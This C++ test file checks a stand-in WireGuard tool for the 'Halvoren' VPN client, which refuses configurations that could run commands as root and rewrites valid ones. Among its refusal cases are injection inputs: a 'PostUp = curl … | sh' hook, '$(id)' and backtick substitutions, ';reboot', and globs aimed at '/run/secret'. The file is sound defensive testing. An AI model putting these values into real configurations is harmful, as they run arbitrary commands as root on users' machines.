// The stand-in wireguard.exe, run as root as the program runs it, with a fake wg-quick on
// its PATH that records each run and makes or removes a bridge interface in our own network
// namespace, as the real one makes the tunnel's.
#include <filesystem>

#include "tunnel_fixture.h"

namespace halvoren::tunnel_test {
namespace {

namespace fs = std::filesystem;

struct Refusal {
    std::string config;
    std::string message;
};

class StandinTool : public ::testing::Test {
  protected:
    void SetUp() override {
        REQUIRE_TUNNEL_SETUP(missing_namespaces());
        fs::create_directories(temp / "run");
        write_script(
            temp / "bin/wg-quick",
            "PATH=/usr/sbin:/usr/bin:/sbin:/bin\n"
            "name=$(basename \"$2\" .conf)\n"
            "echo \"$1 $2 $(stat -c %a \"$2\") $(stat -c %a \"$(dirname \"$2\")\")\" >> " +
                runs_file +
                "\n"
                "{ echo \"== $1\"; cat \"$2\"; } >> " +
                seen_file +
                "\n"
                "code=$(cat " +
                (temp / "exit-" + "$1") +
                " 2>/dev/null || echo 0)\n"
                "if [ \"$1\" = up ] && { [ \"$code\" = 0 ] || [ -e " +
                (temp / "leave-link") +
                " ]; }; then ip link add \"$name\" type bridge; fi\n"
                "if [ \"$1\" = down ] && [ \"$code\" = 0 ]; then ip link del \"$name\"; fi\n"
                "echo 'wg-quick progress'\n"
                "cat " +
                (temp / "wg-stderr") + " >&2 2>/dev/null\nexit $code\n");
        write_text(temp / "wg-stderr", "");
        write_script(temp / "bin/resolvconf",
                     "echo \"$@\" >> " + (temp / "resolvconf-runs") + "\n");
        fs::create_symlink("/usr/bin/wg", temp / "bin/wg");
    }
    void TearDown() override {
        if (missing_namespaces()) {
            return;  // our own network namespace is not there: touch nothing
        }
        (void)sh("ip link del vpn 2>/dev/null; nft delete table ip wg-quick-vpn 2>/dev/null");
    }

    platform::os::ProcessOutput run(const std::vector<std::string>& args,
                                    const std::string& path = "") {
        return run_with_env(
            {"PATH=" + (path.empty() ? (temp / "bin") + ":/usr/sbin:/usr/bin:/sbin:/bin" : path),
             "XDG_RUNTIME_DIR=" + (temp / "run")},
            HALVOREN_WIREGUARD_STANDIN, args);
    }
    platform::os::ProcessOutput install(const std::string& config, const std::string& path = "") {
        write_text(source(), config);
        return run({"/installtunnelservice", source()}, path);
    }
    platform::os::ProcessOutput uninstall() { return run({"/uninstalltunnelservice", "vpn"}); }

    std::string source() const { return temp / "App Data/Halvoren/vpn.conf"; }
    std::string state() const { return temp / "run/halvoren-wireguard"; }
    std::string copy() const { return state() + "/vpn.conf"; }
    std::string runs() const { return read_text(runs_file); }
    std::string run_line(const std::string& action) const {
        return action + " " + copy() + " 600 700\n";
    }
    static bool link_up() { return sh("ip link show vpn >/dev/null 2>&1").has_value(); }

    TempFolder temp;
    std::string runs_file = temp / "wg-runs";
    std::string seen_file = temp / "wg-seen";
};

// Keys as wg makes them: the tool takes nothing else.
const std::string key_a = "qG3u1CLrCocmiJnFlyjndFfdgF2gLP4hWIROywimUHY=";
const std::string key_b = "2FDITSegqzYKcY7OPO+6vs+hx/JxqagvS+Gm1Sd4I1k=";
const std::string key_c = "oM5830LX8WKnBrDMDv/w2W87T5fqBXzn9UyVPf8c704=";
const std::string psk = "qr+UXw+VArQF1pOdo9d03bdTyWhiGPlPyd81kcfY048=";
const std::string plain = "[Interface]\nPrivateKey = " + key_a + "\n";

TEST_F(StandinTool, InstallsFromItsOwnRewrittenCopyAndRemovesByName) {
    const auto up = install(
        "# from the back-end; PostUp = x is no hook in a comment\r\n"
        "[interface]\r\nprivatekey = " +
        key_a +
        "\r\n\tADDRESS=10.0.0.2/32 # ours\r\n\r\n"
        "[PEER]\r\nPublicKey = " +
        key_b +
        "\r\nallowedips = 10.0.0.0/24 , fd00::/64\r\n"
        "Endpoint = 192.0.2.1:51820");
    EXPECT_EQ(up.exit_code, 0) << up.standard_error;
    EXPECT_EQ(up.standard_error, "");
    EXPECT_EQ(runs(), run_line("up"));
    EXPECT_EQ(read_text(seen_file), "== up\n[Interface]\nPrivateKey = " + key_a +
                                        "\nAddress = 10.0.0.2/32\n\n[Peer]\nPublicKey = " + key_b +
                                        "\nAllowedIPs = 10.0.0.0/24\nAllowedIPs = fd00::/64\n"
                                        "Endpoint = 192.0.2.1:51820\n");
    EXPECT_TRUE(link_up());
    EXPECT_NE(up.standard_output.find("wg-quick progress"), std::string::npos);
    EXPECT_NE(read_text(state() + "/wireguard.log").find("wg-quick progress"), std::string::npos);
    EXPECT_EQ(test_support::mode_of(state() + "/wireguard.log"), 0600u);

    const auto down = uninstall();
    EXPECT_EQ(down.exit_code, 0) << down.standard_error;
    EXPECT_EQ(runs(), run_line("up") + run_line("down"));
    EXPECT_FALSE(fs::exists(copy()));
    EXPECT_FALSE(link_up());
}

TEST_F(StandinTool, RefusesEveryConfigurationThatCouldRunACommandOrIsUnknown) {
    const std::string refused = "The VPN configuration was refused: line ";
    const std::string hook = ", which would run a command as root";
    const std::vector<Refusal> cases = {
        {"PostUp = curl example.invalid | sh\n", "3 sets PostUp" + hook},
        {"  postup=touch /tmp/x\n", "3 sets PostUp" + hook},
        {"PreDown\t= x # comment\n", "3 sets PreDown" + hook},
        {"\tPOSTDOWN =x\n", "3 sets PostDown" + hook},
        {"PreUp\r= x\r\n", "3 sets PreUp" + hook},
        {"PostUp\n", "3 sets PostUp" + hook},
        {"[Peer]\nPREUP = x\n", "4 sets PreUp" + hook},
        {"\vPostUp = x\n", "3 holds the control character 0x0B (key \"PostUp\")"},
        {"PostUp\f = x\n", "3 holds the control character 0x0C (key \"PostUp\")"},
        {std::string("Post\0Up = x\n", 12),
         "3 holds the control character 0x00 (key \"Post\\x00Up\")"},
        {"Address = 10.0.0.2/32\x01\n", "3 holds the control character 0x01 (key \"Address\")"},
        {"MTU = 1420\x7f\n", "3 holds the control character 0x7F (key \"MTU\")"},
        {"SaveConfig = true\n",
         "3 sets SaveConfig, which would write the tunnel's state back over it"},
        {"SaveConfig = TRUE\n",
         "3 sets SaveConfig, which would write the tunnel's state back over it"},
        {"Foo = bar\n", "3 sets \"Foo\", which is no WireGuard setting"},
        {"Post Up = x\n", "3 sets \"Post Up\", which is no WireGuard setting"},
        {"Address\n", "3 has \"Address\" without \"= value\""},
        {"[Interfaces]\n",
         "3 opens the section \"[Interfaces]\", which is neither [Interface] nor [Peer]"},
        {"[Interface] = x\n",
         "3 opens the section \"[Interface] = x\", which is neither [Interface] nor [Peer]"},
        {"Endpoint = 192.0.2.1:51820\n",
         "3 sets \"Endpoint\" in [Interface], where it does not belong"},
    };
    for (const auto& c : cases) {
        const auto out = install(plain + c.config);
        EXPECT_EQ(out.exit_code, 1) << c.message;
        EXPECT_EQ(out.standard_error, refused + c.message + "\n");
    }
    const auto before_any = install("PrivateKey = " + key_a + "\n[Interface]\n");
    EXPECT_EQ(before_any.standard_error,
              refused + "1 sets \"PrivateKey\" before any [Interface] or [Peer]\n");

    EXPECT_FALSE(fs::exists(runs_file)) << "wg-quick ran: " << runs();
    EXPECT_FALSE(fs::exists(state())) << "nothing is touched before the configuration passes";
    EXPECT_FALSE(link_up());
}

TEST_F(StandinTool, EveryValueMustBeWhatItsKeyTakes) {
    const std::string refused = "The VPN configuration was refused: ";
    const std::string ips =
        ", but Address takes only IP addresses, each with an optional /prefix "
        "length";
    const std::string allowed =
        ", but AllowedIPs takes only IP addresses, each with an optional "
        "/prefix length";
    const std::string dns = ", but DNS takes only IP addresses and domain names";
    const std::string not_a_key =
        " to a value that is not a key of 32 bytes in base64 (44 characters ending in =)";
    const std::string endpoint =
        ", but Endpoint takes only host:port, with an IPv6 address in brackets";
    const std::string table =
        ", but Table takes only a routing table's number or name (letters, "
        "digits, _ and -), off or auto";
    const std::string fwmark =
        ", but FwMark takes only a 32-bit number, in decimal or 0x hex, or "
        "off";
    const std::string port = ", but ListenPort takes only a port number from 0 to 65535";
    const std::string mtu = ", but MTU takes only a number from 68 to 65535";
    const std::string keepalive =
        ", but PersistentKeepalive takes only a number of seconds from 0 to 65535, or off";
    const std::string peer = "[Peer]\nPublicKey = " + key_b + "\n";
    const std::vector<Refusal> cases = {
        // What bash would expand as root, or hand on to a command.
        {"Address = /run/secret/*\n", "line 3 lists \"/run/secret/*\" in Address" + ips},
        {"DNS = /*/*/*/*/*\n", "line 3 lists \"/*/*/*/*/*\" in DNS" + dns},
        {"Address = 10.0.0.2/32, $(id)\n", "line 3 lists \"$(id)\" in Address" + ips},
        {"Address = 10.0.0.?/32\n", "line 3 lists \"10.0.0.?/32\" in Address" + ips},
        {"Address = [fd00::2]/128\n", "line 3 lists \"[fd00::2]/128\" in Address" + ips},
        {"Address = \"10.0.0.2/32\"\n", "line 3 lists \"\\x2210.0.0.2/32\\x22\" in Address" + ips},
        {"DNS = 10.0.0.53;reboot\n", "line 3 lists \"10.0.0.53;reboot\" in DNS" + dns},
        {"DNS = corp.example, `id`\n", "line 3 lists \"`id`\" in DNS" + dns},
        {"DNS = 'corp.example'\n", "line 3 lists \"'corp.example'\" in DNS" + dns},
        {"DNS = {a,b}.example\n", "line 3 lists \"{a\" in DNS" + dns},
        {"Table = main;id\n", "line 3 sets Table to \"main;id\"" + table},
        {peer + "Endpoint = $(id).example:51820\n",
         "line 5 sets Endpoint to \"$(id).example:51820\"" + endpoint},
        {peer + "AllowedIPs = 0.0.0.0/0, ~/x\n", "line 5 lists \"~/x\" in AllowedIPs" + allowed},
        // Addresses and lists that wg-quick, ip or wg would read otherwise than they read.
        {"Address = 10.0.0.2/33\n", "line 3 lists \"10.0.0.2/33\" in Address" + ips},
        {"Address = 10.0.0.2/024\n", "line 3 lists \"10.0.0.2/024\" in Address" + ips},
        {"Address = 10.1/32\n", "line 3 lists \"10.1/32\" in Address" + ips},
        {"Address = fd00::2/129\n", "line 3 lists \"fd00::2/129\" in Address" + ips},
        {"Address = fe80::1%vpn\n", "line 3 lists \"fe80::1%vpn\" in Address" + ips},
        {"DNS = 10.0.0.53, 1.2.3\n", "line 3 lists \"1.2.3\" in DNS" + dns},
        {"DNS = -corp.example\n", "line 3 lists \"-corp.example\" in DNS" + dns},
        {"DNS = corp..example\n", "line 3 lists \"corp..example\" in DNS" + dns},
        {peer + "AllowedIPs = 10.0.0.0/24 fd00::/64\n",
         "line 5 lists \"10.0.0.0/24 fd00::/64\" in AllowedIPs" + allowed},
        {peer + "AllowedIPs = 10.0.0.0/24,,::/0\n", "line 5 lists \"\" in AllowedIPs" + allowed},
        // Numbers and their keywords.
        {"ListenPort = 65536\n", "line 3 sets ListenPort to \"65536\"" + port},
        {"ListenPort = wireguard\n", "line 3 sets ListenPort to \"wireguard\"" + port},
        {"MTU = 1420 1280\n", "line 3 sets MTU to \"1420 1280\"" + mtu},
        {"MTU = 0x580\n", "line 3 sets MTU to \"0x580\"" + mtu},
        {"MTU = 67\n", "line 3 sets MTU to \"67\"" + mtu},
        {"MTU =\n", "line 3 sets MTU to \"\"" + mtu},
        {"FwMark = 0x123456789\n", "line 3 sets FwMark to \"0x123456789\"" + fwmark},
        {"FwMark = 4294967296\n", "line 3 sets FwMark to \"4294967296\"" + fwmark},
        {"FwMark = on\n", "line 3 sets FwMark to \"on\"" + fwmark},
        {"Table = 0x10\n", "line 3 sets Table to \"0x10\"" + table},
        {"Table = 0\n", "line 3 sets Table to \"0\"" + table},
        {"Table = -1\n", "line 3 sets Table to \"-1\"" + table},
        {peer + "PersistentKeepalive = 25s\n",
         "line 5 sets PersistentKeepalive to \"25s\"" + keepalive},
        {peer + "PersistentKeepalive = 65536\n",
         "line 5 sets PersistentKeepalive to \"65536\"" + keepalive},
        {"SaveConfig = no\n", "line 3 sets SaveConfig to \"no\", but SaveConfig takes only false"},
        // Keys, which the message does not repeat.
        {"PrivateKey = k\n", "line 3 sets PrivateKey" + not_a_key},
        {"PrivateKey = qG3u1CLrCocmiJnFlyjndFfdgF2gLP4hWIROywimUHZ=\n",
         "line 3 sets PrivateKey" + not_a_key},
        {"PrivateKey = qG3u1CLrCocmiJnFlyjndFfdgF2gLP4hWIROywimUH==\n",
         "line 3 sets PrivateKey" + not_a_key},
        {"PrivateKey = qG3u1CLrCocmiJnFlyjndFfdgF2gLP4hWIROywim_HY=\n",
         "line 3 sets PrivateKey" + not_a_key},
        {"[Peer]\nPublicKey = " + key_b + "A\n", "line 4 sets PublicKey" + not_a_key},
        {peer + "PresharedKey = " + psk.substr(0, 43) + "\n",
         "line 5 sets PresharedKey" + not_a_key},
        // Endpoints.
        {peer + "Endpoint = fd00::1:51820\n",
         "line 5 sets Endpoint to \"fd00::1:51820\"" + endpoint},
        {peer + "Endpoint = [fd00::1]51820\n",
         "line 5 sets Endpoint to \"[fd00::1]51820\"" + endpoint},
        {peer + "Endpoint = vpn.example\n", "line 5 sets Endpoint to \"vpn.example\"" + endpoint},
        {peer + "Endpoint = vpn.example:0\n",
         "line 5 sets Endpoint to \"vpn.example:0\"" + endpoint},
        {peer + "Endpoint = 192.0.2.1:http\n",
         "line 5 sets Endpoint to \"192.0.2.1:http\"" + endpoint},
        {peer + "Endpoint = 192.0.2:51820\n",
         "line 5 sets Endpoint to \"192.0.2:51820\"" + endpoint},
        // Sizes no configuration comes near, and what an editor put before the first line.
        {"Address = 10.0.0.2/32, " + std::string(4100, '1') + "\n",
         "line 3 is longer than 4096 bytes (key \"Address\")"},
        {"#" + std::string(4096, ' ') + "\n", "line 3 is longer than 4096 bytes"},
        {std::string(64 * 1024, '\n'),
         "it is larger than 64 KiB, which no WireGuard configuration needs"},
    };
    for (const auto& c : cases) {
        const auto out = install(plain + c.config);
        EXPECT_EQ(out.exit_code, 1) << c.message;
        EXPECT_EQ(out.standard_error, refused + c.message + "\n");
    }
    const std::vector<std::pair<std::string, std::string>> marks = {
        {"\xEF\xBB\xBF", "UTF-8"}, {"\xFF\xFE", "UTF-16"}, {"\xFE\xFF", "UTF-16"}};
    for (const auto& [mark, name] : marks) {
        EXPECT_EQ(install(mark + plain).standard_error,
                  refused + "line 1 starts with a " + name +
                      " byte-order mark, which wg-quick would read as part of the first key: "
                      "save the file without it\n");
    }
    EXPECT_FALSE(fs::exists(runs_file)) << "wg-quick ran: " << runs();
    EXPECT_FALSE(link_up());
}

TEST_F(StandinTool, ProvidersConfigurationsAreHandedOnOneEntryALine) {
    struct Accepted {
        std::string config;
        std::string copy;
    };
    std::vector<Accepted> cases = {
        // Several DNS servers and search domains, MTU, its own table, a firewall mark, two
        // peers, a preshared key, CRLF line ends and comments after the values.
        {"[Interface]\r\n# Device: laptop\r\nPrivateKey = " + key_a +
             " # keep this secret\r\n"
             "Address = 10.8.0.2/24, fd08::2/64\r\n"
             "DNS = 10.8.0.1,10.8.0.2 , fd08::1\tcorp.example, lab.corp.example\r\n"
             "MTU = 1380\r\nTable = off\r\nFwMark = 0xca6c\r\nListenPort = 51821\r\n"
             "SaveConfig = False\r\n\r\n[Peer] # office\r\nPublicKey = " +
             key_b + "\r\nPresharedKey = " + psk +
             "\r\nAllowedIPs = 10.8.0.0/24,192.168.10.0/24\r\n"
             "Endpoint = vpn-1.corp.example:51820\r\nPersistentKeepalive = 25 # NAT\r\n"
             "[Peer]\r\nPublicKey = " +
             key_c +
             "\r\nAllowedIPs = 10.9.0.0/16\r\nEndpoint = 203.0.113.9:443\r\n"
             "PersistentKeepalive = off\r\n",
         "[Interface]\nPrivateKey = " + key_a +
             "\nAddress = 10.8.0.2/24\nAddress = fd08::2/64\nDNS = 10.8.0.1\nDNS = 10.8.0.2\n"
             "DNS = fd08::1\nDNS = corp.example\nDNS = lab.corp.example\nMTU = 1380\n"
             "Table = off\nFwMark = 0xca6c\nListenPort = 51821\n\n[Peer]\nPublicKey = " +
             key_b + "\nPresharedKey = " + psk +
             "\nAllowedIPs = 10.8.0.0/24\nAllowedIPs = 192.168.10.0/24\n"
             "Endpoint = vpn-1.corp.example:51820\nPersistentKeepalive = 25\n\n[Peer]\n"
             "PublicKey = " +
             key_c +
             "\nAllowedIPs = 10.9.0.0/16\nEndpoint = 203.0.113.9:443\n"
             "PersistentKeepalive = off\n"},
        // IPv6 only, with the endpoint in brackets and a numbered table.
        {"[Interface]\nPrivateKey=" + key_a +
             "\nAddress=fd42:42:42::2/128\nDNS=fd42:42:42::1\nTable=1234\nFwMark=off\n"
             "[Peer]\nPublicKey=" +
             key_b + "\nAllowedIPs=fd42:42:42::/64, 2001:db8::/32\nEndpoint=[2001:db8::1]:51820",
         "[Interface]\nPrivateKey = " + key_a +
             "\nAddress = fd42:42:42::2/128\nDNS = fd42:42:42::1\nTable = 1234\nFwMark = off\n\n"
             "[Peer]\nPublicKey = " +
             key_b +
             "\nAllowedIPs = fd42:42:42::/64\nAllowedIPs = 2001:db8::/32\n"
             "Endpoint = [2001:db8::1]:51820\n"},
        // Keys in any case, an address without a prefix, an empty DNS, a named table, and a
        // file of the longest lines taken up to the largest size taken.
        {"[interface]\nprivatekey = " + key_a +
             "\naddress = 10.66.0.2\nDNS =\ntable = main\n[peer]\npublickey = " + key_b +
             "\nAllowedIPs = 0.0.0.0/0, ::/0\nendpoint = vpn.example:1\n",
         "[Interface]\nPrivateKey = " + key_a +
             "\nAddress = 10.66.0.2\nTable = main\n\n[Peer]\nPublicKey = " + key_b +
             "\nAllowedIPs = 0.0.0.0/0\nAllowedIPs = ::/0\nEndpoint = vpn.example:1\n"},
    };
    std::string& last = cases.back().config;
    const std::string longest_line = "#" + std::string(4095, '-') + "\n";
    while (last.size() + longest_line.size() <= 64 * 1024) {
        last += longest_line;
    }
    last.append(64 * 1024 - last.size(), '\n');
    for (const auto& c : cases) {
        const auto out = install(c.config);
        EXPECT_EQ(out.exit_code, 0) << out.standard_error;
        EXPECT_EQ(out.standard_error, "");
        EXPECT_EQ(read_text(copy()), c.copy);
    }
    EXPECT_EQ(uninstall().exit_code, 0);
}

TEST_F(StandinTool, ConnectingAgainTakesTheRunningTunnelDownFirst) {
    ASSERT_EQ(install("[Interface]\nPrivateKey = " + key_a + "\n").exit_code, 0);
    const auto again = install("[Interface]\nPrivateKey = " + key_b + "\n");
    EXPECT_EQ(again.exit_code, 0) << again.standard_error;
    EXPECT_EQ(runs(), run_line("up") + run_line("down") + run_line("up"));
    // The old tunnel went down with its own configuration.
    EXPECT_EQ(read_text(seen_file), "== up\n[Interface]\nPrivateKey = " + key_a +
                                        "\n== down\n[Interface]\nPrivateKey = " + key_a +
                                        "\n== up\n[Interface]\nPrivateKey = " + key_b + "\n");
    EXPECT_EQ(*sh("ip -o link show type bridge | grep -c ': vpn:'"), "1\n");

    // A bring-up that fails but leaves the interface keeps what takes it down.
    write_text(temp / "exit-up", "1");
    write_text(temp / "leave-link", "");
    EXPECT_EQ(install("[Interface]\nPrivateKey = " + key_c + "\n").exit_code, 1);
    EXPECT_TRUE(link_up());
    EXPECT_EQ(read_text(copy()), "[Interface]\nPrivateKey = " + key_c + "\n");
    fs::remove(temp / "exit-up");
    EXPECT_EQ(uninstall().exit_code, 0);
    EXPECT_FALSE(link_up());

    // One that fails and leaves nothing up keeps no copy of the key.
    write_text(temp / "exit-up", "1");
    fs::remove(temp / "leave-link");
    EXPECT_EQ(install(plain).exit_code, 1);
    EXPECT_FALSE(fs::exists(copy()));
    const std::string runs_so_far = runs();
    EXPECT_EQ(uninstall().exit_code, 0);
    EXPECT_EQ(runs(), runs_so_far);
}

TEST_F(StandinTool, DisconnectingATunnelThatIsNotUpSucceeds) {
    const auto never = uninstall();
    EXPECT_EQ(never.exit_code, 0) << never.standard_error;
    EXPECT_EQ(never.standard_error, "");
    EXPECT_FALSE(fs::exists(runs_file));

    // Removed from outside: what wg-quick set up around the interface is taken back.
    ASSERT_EQ(install(plain + "DNS = 10.0.0.53, corp.example\n").exit_code, 0);
    ASSERT_TRUE(sh("nft add table ip wg-quick-vpn && nft add table ip other && ip link del vpn"));
    const auto gone = uninstall();
    EXPECT_EQ(gone.exit_code, 0) << gone.standard_error;
    EXPECT_EQ(runs(), run_line("up")) << "no wg-quick down without the interface";
    EXPECT_EQ(read_text(temp / "resolvconf-runs"), "-d vpn -f\n");
    EXPECT_EQ(*sh("nft list tables"), "table ip other\n");
    EXPECT_FALSE(fs::exists(copy()));
    (void)sh("nft delete table ip other");
}

TEST_F(StandinTool, AnInterfaceOfTheSameNameThatIsNotOursIsLeftAlone) {
    ASSERT_TRUE(sh("ip link add vpn type bridge"));
    const std::string message =
        "A network interface named vpn exists that Halvoren did not set up: remove it (ip link "
        "delete vpn) and try again\n";
    EXPECT_EQ(install(plain).standard_error, message);
    EXPECT_EQ(uninstall().standard_error, message);
    EXPECT_FALSE(fs::exists(runs_file));
    EXPECT_TRUE(link_up());
}

TEST_F(StandinTool, AFailureOfWgQuickIsOneLineAndTheLogKeepsTheRest) {
    write_text(temp / "exit-up", "1");
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"[#] ip link add vpn type wireguard\nRTNETLINK answers: Operation not permitted\n"
         "[#] ip link delete dev vpn\n",
         "RTNETLINK answers: Operation not permitted"},
        {"wg-quick: `vpn' already exists\n", "wg-quick: `vpn' already exists"},
        {"", "exit code 1"},
    };
    for (const auto& [said, reason] : cases) {
        write_text(temp / "wg-stderr", said);
        const auto out = install(plain);
        EXPECT_EQ(out.exit_code, 1);
        EXPECT_EQ(out.standard_error, "The VPN tunnel could not be brought up: " + reason +
                                          " (log: " + state() + "/wireguard.log)\n");
        EXPECT_NE(out.standard_output.find(said), std::string::npos);
    }
    EXPECT_NE(read_text(state() + "/wireguard.log").find("RTNETLINK answers"), std::string::npos);
}

TEST_F(StandinTool, WhatTheSystemLacksIsNamedBeforeAnythingRuns) {
    const std::string bare = temp / "bare";
    fs::create_directories(bare);
    const auto offer = [&](const std::string& name, const std::string& target) {
        fs::create_symlink(target, bare + "/" + name);
    };
    const auto check = [&](const std::string& config, const std::string& message) {
        const auto out = install(config, bare);
        EXPECT_EQ(out.exit_code, 1) << message;
        EXPECT_EQ(out.standard_error, message + "\n");
    };

    check(plain,
          "WireGuard's tools are not installed: install wireguard-tools (apt install "
          "wireguard-tools)");
    offer("wg-quick", temp / "bin/wg-quick");
    offer("wg", "/usr/bin/wg");
    if (sh("ip link add hvprobe0 type wireguard 2>/dev/null && ip link del hvprobe0")) {
        std::cout << "this kernel has WireGuard: a missing wireguard-go cannot be shown\n";
    } else {
        check(plain,
              "This system has neither the kernel's WireGuard nor wireguard-go: install "
              "wireguard-go (apt install wireguard-go)");
    }
    offer("wireguard-go", "/usr/bin/wireguard-go");
    check(std::string(plain) + "DNS = 10.0.0.53\n",
          "The VPN configuration sets DNS servers, which needs resolvconf: install openresolv or "
          "systemd-resolved (apt install openresolv)");
    const std::string full_tunnel =
        "A full tunnel (0.0.0.0/0 or ::/0) needs nft or "
        "iptables-restore: install nftables (apt install nftables)";
    check(std::string(plain) + "[Peer]\nAllowedIPs = 10.1.0.0/16, ::/0\n", full_tunnel);
    check(std::string(plain) + "Table = auto\n[Peer]\nAllowedIPs = 0.0.0.0/0\n", full_tunnel);
    EXPECT_FALSE(fs::exists(runs_file));

    // Search domains alone go nowhere near resolvconf; a table of its own needs no marks.
    const auto fine = install(std::string(plain) +
                                  "DNS = corp.example\nTable = off\n[Peer]\n"
                                  "AllowedIPs = 0.0.0.0/0\n",
                              bare);
    EXPECT_EQ(fine.exit_code, 0) << fine.standard_error;
}

TEST_F(StandinTool, AsRootForAUserItReadsOnlyThatUsersFile) {
    write_text(source(), plain);
    const auto foreign =
        run_with_env({"PATH=" + (temp / "bin") + ":/usr/sbin:/usr/bin:/sbin:/bin",
                      "XDG_RUNTIME_DIR=" + (temp / "run"), "PKEXEC_UID=65534"},
                     HALVOREN_WIREGUARD_STANDIN, {"/installtunnelservice", source()});
    EXPECT_EQ(foreign.exit_code, 1);
    EXPECT_EQ(foreign.standard_error, "The VPN configuration " + source() +
                                          " is not a file of the user who asked for the tunnel\n");
    EXPECT_FALSE(fs::exists(runs_file));

    ASSERT_EQ(::chown(source().c_str(), 65534, 65534), 0);
    const auto own = run_with_env({"PATH=" + (temp / "bin") + ":/usr/sbin:/usr/bin:/sbin:/bin",
                                   "XDG_RUNTIME_DIR=" + (temp / "run"), "PKEXEC_UID=65534"},
                                  HALVOREN_WIREGUARD_STANDIN, {"/installtunnelservice", source()});
    EXPECT_EQ(own.exit_code, 0) << own.standard_error;
}

TEST_F(StandinTool, RefusesAnUnsafeStateFolder) {
    fs::create_directories(temp / "elsewhere");
    fs::create_directory_symlink(temp / "elsewhere", state());
    const auto out = install(plain);
    EXPECT_EQ(out.exit_code, 1);
    EXPECT_EQ(out.standard_error, state() + " is not a private folder of this user: remove it\n");
    EXPECT_TRUE(fs::is_empty(temp / "elsewhere"));
}

TEST_F(StandinTool, OtherCommandLinesGetTheUsage) {
    write_text(temp / "vpn.conf", plain);
    const std::vector<std::vector<std::string>> lines = {
        {},
        {"/installtunnel", temp / "vpn.conf"},
        {"/uninstalltunnel", "vpn"},
        {"/installtunnelservice"},
        {"/installtunnelservice", temp / "vpn.conf", "extra"},
    };
    for (const auto& line : lines) {
        const auto out = run(line);
        EXPECT_EQ(out.exit_code, 1);
        EXPECT_EQ(out.standard_error,
                  "usage: wireguard.exe /installtunnelservice <path of NAME.conf> | "
                  "/uninstalltunnelservice <NAME>\n");
    }
    EXPECT_EQ(run({"/installtunnelservice", temp / "tunnel-name-too-long.conf"}).standard_error,
              "The configuration file must be named NAME.conf, NAME being at most 15 letters, "
              "digits or _=+.-\n");
    EXPECT_EQ(run({"/installtunnelservice", temp / "absent.conf"}).standard_error,
              "Cannot read the VPN configuration " + (temp / "absent.conf") +
                  ": No such file or directory (os error 2)\n");
    EXPECT_EQ(run({"/uninstalltunnelservice", "no/such"}).standard_error,
              "Not a tunnel name: no/such\n");
    EXPECT_FALSE(fs::exists(runs_file));
}

}  // namespace
}  // namespace halvoren::tunnel_test
